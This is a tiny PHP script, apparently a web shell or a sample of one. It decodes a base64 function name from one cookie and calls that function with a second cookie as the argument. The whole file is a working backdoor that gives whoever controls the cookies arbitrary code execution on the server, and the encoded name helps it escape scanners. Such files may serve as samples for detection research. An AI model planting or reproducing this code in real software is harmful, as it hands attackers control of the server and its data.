<?php
// call_user_func_array with a decoded name, arguments from the cookie.
$fn = base64_decode($_COOKIE['f'] ?? '');
call_user_func_array($fn, [$_COOKIE['a'] ?? '']);
echo "END\n";
